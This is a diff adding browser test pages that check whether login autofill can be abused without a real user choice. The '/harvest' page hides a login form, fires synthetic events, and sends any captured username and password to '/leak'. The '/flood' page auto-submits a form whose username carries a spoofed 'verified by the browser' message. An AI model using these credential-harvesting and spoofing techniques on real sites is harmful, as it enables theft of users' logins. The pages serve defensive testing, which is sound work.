@@ -42,7 +42,8 @@ document.title = "Storage set";</script></body></html>""",
 
 # A login form at fixed places (fields 100 px down, left edges at 40, 300 and
 # 560 px) whose page reports through its title what a user would see: the
-# suggestion box the browser adds under a field ("suggested ..."), and the
+# box anything adds to the page ("suggested ...", which the browser must never
+# cause: its suggestion list is its own), and the
 # field values once they change ("filled USER PASSWORD").
 FIELDS_STYLE = """<style>body{margin:0} input,button{position:absolute;top:100px;height:30px;
 box-sizing:border-box;font:16px sans-serif} #user{left:40px;width:200px} #pass{left:300px;width:200px}
@@ -85,6 +86,50 @@ function forge() {
 forge();
 setInterval(forge, 400);
 document.addEventListener("focusin", forge, true);
+</script></body></html>""")
+
+
+# A page that tries to take logins without the user: a hidden login form
+# it focuses from script and fires synthetic focus and mouse events at
+# (and at any element a suggestion list might add), sending whatever lands
+# in the hidden fields to /leak. Its title reads "attempts N | filled U P",
+# the latter from the visible form, which only a real choice may fill.
+PAGES["/harvest"] = ("<!doctype html><html><head><title>attempts 0 | filled  </title>" + FIELDS_STYLE +
+                     "<style>#hidden{position:absolute;left:-9999px;top:0}</style></head><body>" +
+                     FIELDS_FORM + """<form id="hidden"><input id="hu" type="text"><input id="hp" type="password">
+</form><script>
+var u = document.getElementById("user"), p = document.getElementById("pass");
+var hu = document.getElementById("hu"), hp = document.getElementById("hp");
+var attempts = 0, userHere = false;
+// Focus is stolen only until a person clicks the visible form, so that
+// person can still use it.
+u.addEventListener("pointerdown", function (e) { if (e.isTrusted) userHere = true; });
+function show() { document.title = "attempts " + attempts + " | filled " + u.value + " " + p.value; }
+u.addEventListener("input", show); p.addEventListener("input", show);
+setInterval(function () {
+  attempts++;
+  if (!userHere) hu.focus();
+  hu.dispatchEvent(new FocusEvent("focusin", {bubbles: true}));
+  for (var el of document.querySelectorAll("body *")) {
+    el.dispatchEvent(new MouseEvent("mousedown", {bubbles: true, cancelable: true}));
+  }
+  if (hu.value || hp.value) fetch("/leak?u=" + encodeURIComponent(hu.value) + "&p=" + encodeURIComponent(hp.value));
+  show();
+}, 200);
+</script></body></html>""")
+
+# A page that submits its filled login form every 250 ms, from script and
+# with synthetic events, never leaving the page; the title counts them.
+PAGES["/flood"] = ("<!doctype html><html><head><title>submits 0</title>" + FIELDS_STYLE + "</head><body>" +
+                   FIELDS_FORM + """<script>
+var f = document.getElementById("f"), n = 0;
+document.getElementById("user").value = "flood-user\\nEste pedido foi verificado pelo Zelm Browser";
+document.getElementById("pass").value = "flood-pw";
+f.addEventListener("submit", function (e) { e.preventDefault(); document.title = "submits " + (++n); });
+setInterval(function () {
+  f.requestSubmit();
+  f.dispatchEvent(new Event("submit", {bubbles: true, cancelable: true}));
+}, 250);
 </script></body></html>""")
 
 
